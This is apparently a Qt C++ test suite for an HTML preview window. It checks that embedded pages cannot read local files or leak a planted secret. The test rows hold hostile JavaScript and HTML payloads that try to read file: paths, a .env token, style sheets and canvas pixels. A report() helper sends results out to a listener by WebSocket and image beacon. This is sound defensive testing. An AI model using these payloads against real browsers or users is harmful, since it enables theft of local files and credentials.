#include "WebWindow.h"
#include "WindowParts.h"

#include <QBuffer>
#include <QFile>
#include <QHostAddress>
#include <QTcpServer>
#include <QTcpSocket>
#include <QtHttpServer/QHttpServer>
#include <QtHttpServer/QHttpServerResponse>

namespace {

const QByteArray kSecret = QByteArrayLiteral("TOPSECRET_1234");

// Every page of the table reports what it got through report(): into window.r for the test,
// and out to a listener on the loopback address, as a page sends a secret away.
const QString kReport = QStringLiteral(
    "<script>\n"
    "window.row = %ROW%;\n"
    "function report(v) {\n"
    "  if (window.r !== undefined) return;\n"
    "  window.r = String(v);\n"
    "  try { new WebSocket('ws://127.0.0.1:%LISTEN%/' + encodeURIComponent(window.r)); }\n"
    "  catch (e) {}\n"
    "  new Image().src = 'http://127.0.0.1:%LISTEN%/img?' + encodeURIComponent(window.r);\n"
    "}\n"
    "addEventListener('message', function (e) { report(e.data); });\n"
    "</script>\n");

// Catches whatever reaches it.
struct Listener : QTcpServer
{
    QByteArray received;
    Listener()
    {
        QVERIFY(listen(QHostAddress::LocalHost));
        connect(this, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket *socket = nextPendingConnection()) {
                connect(socket, &QTcpSocket::readyRead, this,
                        [this, socket] { received += socket->readAll(); });
            }
        });
    }
};

QByteArray png(int size, QColor colour)
{
    QImage image(size, size, QImage::Format_RGB32);
    image.fill(colour);
    QByteArray bytes;
    QBuffer buffer(&bytes);
    buffer.open(QIODevice::WriteOnly);
    image.save(&buffer, "PNG");
    return bytes;
}

} // namespace

class PreviewSafetyTest : public QObject
{
    Q_OBJECT
private slots:
    void initTestCase();
    void cleanupTestCase();
    void pagesReadNothingABrowserWouldNotLetThem_data();
    void pagesReadNothingABrowserWouldNotLetThem();

private:
    std::unique_ptr<Site> m_site;
    std::unique_ptr<Listener> m_listener;
    std::unique_ptr<QHttpServer> m_web;
    quint16 m_webPort = 0;
    std::unique_ptr<RealWindow> m_window;
};

void PreviewSafetyTest::initTestCase()
{
    m_site = std::make_unique<Site>();
    const QString dir = m_site->dir.path();
    writeBytes(dir + QStringLiteral("/private/secret.txt"), kSecret);
    writeBytes(dir + QStringLiteral("/private/secret.json"), "{\"k\": \"" + kSecret + "\"}");
    writeBytes(dir + QStringLiteral("/private/secret.css"), "#s { --k: \"" + kSecret + "\" }");
    writeBytes(dir + QStringLiteral("/private/secret.js"), "self.leak = '" + kSecret + "';");
    writeBytes(dir + QStringLiteral("/private/secret.png"), png(3, QColor(7, 77, 177)));
    writeBytes(dir + QStringLiteral("/.env"), "TOKEN=" + kSecret + "\n");
    writeBytes(m_site->root + QStringLiteral("/notes.txt"), kSecret);
    writeBytes(m_site->root + QStringLiteral("/parts/reader.html"),
               "<script>fetch('../../private/secret.txt').then(r => r.text())"
               ".then(t => parent.postMessage('read ' + t, '*'),"
               " e => parent.postMessage('refused', '*'));</script>");
    writeBytes(dir + QStringLiteral("/shared/up.css"), "#c { color: rgb(4, 5, 6) }");
    writeBytes(dir + QStringLiteral("/shared/up.png"), png(5, Qt::green));
    QFile font(QStringLiteral("/usr/share/fonts/truetype/liberation2/LiberationSans-Regular.ttf"));
    QVERIFY2(font.open(QIODevice::ReadOnly), "fonts-liberation2 is installed by the scripts");
    writeBytes(m_site->root + QStringLiteral("/fonts/own.ttf"), font.readAll());

    m_listener = std::make_unique<Listener>();
    // The web, on the loopback address.
    m_web = std::make_unique<QHttpServer>();
    m_web->route(QStringLiteral("/web.css"),
                 [] { return QHttpServerResponse("text/css", "#c { color: rgb(7, 8, 9) }"); });
    const QByteArray webImage = png(9, Qt::blue);
    m_web->route(QStringLiteral("/web.png"),
                 [webImage] { return QHttpServerResponse("image/png", webImage); });
    m_webPort = m_web->listen(QHostAddress::LocalHost);
    QVERIFY(m_webPort != 0);

    writeBytes(m_site->page, "<p>start</p>");
    m_window = std::make_unique<RealWindow>();
    m_window->open(m_site->page);
    QCOMPARE(parts(*m_window->window).page().fileName(), m_site->page);
}

void PreviewSafetyTest::cleanupTestCase()
{
    m_window.reset(); // the view goes before the application
}

void PreviewSafetyTest::pagesReadNothingABrowserWouldNotLetThem_data()
{
    QTest::addColumn<QString>("page");
    QTest::addColumn<QString>("expected"); // what the page reports

    // %DIR% is the folder above the site, %FILES% the same as a file: address.
    QTest::newRow("a JSON module import of a file: address")
        << "<script>import('%FILES%/private/secret.json', {assert: {type: 'json'}})"
           ".then(m => report('read ' + JSON.stringify(m.default)), e => report('refused'));"
           "</script>"
        << "refused";
    QTest::newRow("a JSON module import of a path")
        << "<script>import('%DIR%/private/secret.json', {assert: {type: 'json'}})"
           ".then(m => report('read ' + JSON.stringify(m.default)), e => report('refused'));"
           "</script>"
        << "refused";
    QTest::newRow("the rules of a local style sheet")
        << "<link rel=\"stylesheet\" href=\"%DIR%/private/secret.css\" "
           "onerror=\"report('refused')\""
           " onload=\"try { report('read ' + this.sheet.cssRules[0].cssText); }"
           " catch (e) { report('refused'); }\">"
        << "refused";
    QTest::newRow("a dot-file loaded as a script tells nothing in its error")
        << "<script>onerror = function (m) { report('error ' + m); return true; };</script>"
           "<script src=\"%DIR%/.env\"></script>"
           "<script>setTimeout(function () { report('no error'); }, 1000);</script>"
        << "";
    QTest::newRow("a frame of a file beside the page")
        << "<iframe src=\"notes.txt\" onload=\"try { report('read ' +"
           " this.contentDocument.body.innerText); } catch (e) { report('refused'); }\"></iframe>"
        << "refused";
    QTest::newRow("an object of a file beside the page")
        << "<object id=\"o\" data=\"notes.txt\" type=\"text/plain\"></object>"
           "<script>setTimeout(function () { try { report('read ' +"
           " o.contentDocument.body.innerText); } catch (e) { report('refused'); } }, 1500);"
           "</script>"
        << "refused";
    QTest::newRow("a worker's importScripts tells nothing in its error")
        << "<script>try { var w = new Worker(URL.createObjectURL(new Blob([\"try {"
           " importScripts('\" + location.origin + \"%DIR%/.env'); postMessage('no error'); }"
           " catch (e) { postMessage('error ' + e.message); }\"])));"
           " w.onmessage = function (e) { report(e.data); };"
           " w.onerror = function (e) { report('error ' + e.message); }; }"
           " catch (e) { report('refused'); }</script>"
        << "";
    QTest::newRow("a canvas that drew a local image")
        << "<img src=\"%DIR%/private/secret.png\" onload=\"var c ="
           " document.createElement('canvas'); var g = c.getContext('2d'); g.drawImage(this, 0,"
           " 0); try { report('read ' + g.getImageData(0, 0, 1, 1).data.join(',')); }"
           " catch (e) { report('refused'); }\">"
        << "refused";
    QTest::newRow("fetch and XMLHttpRequest of files")
        << "<script>function get(u) { return fetch(u).then(r => r.text()).then(t => 'read ' + t,"
           " e => 'refused'); }\n"
           "function xhr(u) { return new Promise(function (done) { var x = new XMLHttpRequest();"
           " x.onload = function () { done('read ' + x.responseText); };"
           " x.onerror = function () { done('refused'); };"
           " try { x.open('GET', u); x.send(); } catch (e) { done('refused'); } }); }\n"
           "Promise.all([get('%FILES%/private/secret.txt'), get('%DIR%/private/secret.txt'),"
           " get('notes.txt'), xhr('notes.txt')]).then(r => report(r.join(' ')));</script>"
        << "refused refused refused refused";
    QTest::newRow("a framed page's own fetch") << "<iframe src=\"parts/reader.html\"></iframe>"
                                               << "refused";
    QTest::newRow("script navigations, window.open and clicks to the web")
        << "<a id=\"a\" href=\"https://example.invalid/a\">a</a>"
           "<a id=\"b\" target=\"_blank\" href=\"https://example.invalid/b\">b</a>"
           "<script>var n = 0; var t = setInterval(function () { ++n;"
           " location.href = 'https://example.invalid/' + n; "
           "window.open('https://example.invalid/w');"
           " a.click(); b.click(); if (n > 40) { clearInterval(t); report('stayed'); } }, 20);"
           "</script>"
        << "stayed";
    QTest::newRow("a script navigation to another local page")
        << "<script>location.href = 'other.html';"
           " setTimeout(function () { report('stayed'); }, 1500);</script>"
        << "stayed";
    QTest::newRow("a refresh to a file: address")
        << "<meta http-equiv=\"refresh\" content=\"0;url=%FILES%/private/secret.txt\">"
           "<script>setTimeout(function () { report('stayed'); }, 1500);</script>"
        << "stayed";
    QTest::newRow("a refresh to a path")
        << "<meta http-equiv=\"refresh\" content=\"0;url=%DIR%/private/secret.txt\">"
           "<script>setTimeout(function () { report('stayed'); }, 1500);</script>"
        << "stayed";
    QTest::newRow("a form sent to the web")
        << "<form id=\"f\" action=\"https://example.invalid/f\"><input name=\"q\"></form>"
           "<script>f.submit(); setTimeout(function () { report('stayed'); }, 1500);</script>"
        << "stayed";

    // A sandboxed page has no storage of its own: what a page that uses it meets.
    QTest::newRow("localStorage and cookies")
        << "<script>var a, b; try { localStorage.setItem('k', 'v'); a = 'stored'; }"
           " catch (e) { a = e.name; } try { document.cookie = 'k=v'; b = 'cookie ' +"
           " document.cookie; } catch (e) { b = e.name; } report(a + ' ' + b);</script>"
        << "SecurityError SecurityError";

    // What must still load.
    QTest::newRow("the page's own style sheet, image, script and font")
        << "<link rel=\"stylesheet\" href=\"css/site.css\">"
           "<style>@font-face { font-family: Own; src: url(fonts/own.ttf); }</style>"
           "<p id=\"c\">colour</p><img id=\"i\" src=\"images/a.png\"><p id=\"out\"></p>"
           "<script src=\"js/app.js\"></script>"
           "<script>addEventListener('load', function () { document.fonts.load('16px Own')"
           ".then(function (f) { report([getComputedStyle(c).color, i.naturalWidth,"
           " out.textContent, f.length].join(' ')); }, function (e) { report('font: ' + e); });"
           " });</script>"
        << "rgb(1, 2, 3) 37 script ran 1";
    QTest::newRow("a style sheet and images from the folder above, by path and by climbing")
        << "<link rel=\"stylesheet\" href=\"../shared/up.css\"><p id=\"c\">colour</p>"
           "<img id=\"i\" src=\"../shared/up.png\"><img id=\"j\" src=\"%DIR%/shared/up.png\">"
           "<script>addEventListener('load', function () { report([getComputedStyle(c).color,"
           " i.naturalWidth, j.naturalWidth].join(' ')); });</script>"
        << "rgb(4, 5, 6) 5 5";
    QTest::newRow("a frame of the site shows its page")
        << "<iframe src=\"parts/frame.html\"></iframe>"
        << "framed";
    QTest::newRow("a style sheet and an image from the web")
        << "<link rel=\"stylesheet\" href=\"http://127.0.0.1:%WEB%/web.css\"><p id=\"c\">c</p>"
           "<img id=\"i\" src=\"http://127.0.0.1:%WEB%/web.png\">"
           "<script>addEventListener('load', function () { report([getComputedStyle(c).color,"
           " i.naturalWidth].join(' ')); });</script>"
        << "rgb(7, 8, 9) 9";
}

void PreviewSafetyTest::pagesReadNothingABrowserWouldNotLetThem()
{
    QFETCH(QString, page);
    QFETCH(QString, expected);
    RealWindow &w = *m_window;
    const QString dir = m_site->dir.path();
    static int row = 0;
    ++row;
    const QString text =
        QString(kReport + page)
            .replace(QStringLiteral("%ROW%"), QString::number(row))
            .replace(QStringLiteral("%LISTEN%"), QString::number(m_listener->serverPort()))
            .replace(QStringLiteral("%WEB%"), QString::number(m_webPort))
            .replace(QStringLiteral("%FILES%"), QUrl::fromLocalFile(dir).toString())
            .replace(QStringLiteral("%DIR%"), dir);
    w.launcher.opened.clear();
    m_listener->received.clear();
    w.show(text);

    QString reported;
    QTRY_VERIFY_WITH_TIMEOUT(
        !(reported = evaluate(w.page,
                              QStringLiteral("window.row === %1 && window.r !== undefined ?"
                                             " window.r : ''")
                                  .arg(row),
                              3000)
                         .toString())
             .isEmpty(),
        30000);
    QVERIFY2(!reported.contains(QString::fromLatin1(kSecret)), qPrintable(reported));
    if (!expected.isEmpty())
        QCOMPARE(reported, expected);
    // The report went out to the listener, and nothing of the secret with it.
    QTRY_VERIFY_WITH_TIMEOUT(m_listener->received.contains("GET /"), 10000);
    QVERIFY2(!m_listener->received.contains(kSecret), m_listener->received.constData());
    QVERIFY(w.showsPreviewFile());
    QVERIFY(!w.bodyText().contains(QString::fromLatin1(kSecret)));
    QCOMPARE(w.launcher.opened, QList<QUrl>{});
}

QTEST_MAIN(PreviewSafetyTest)
#include "tst_preview_safety.moc"
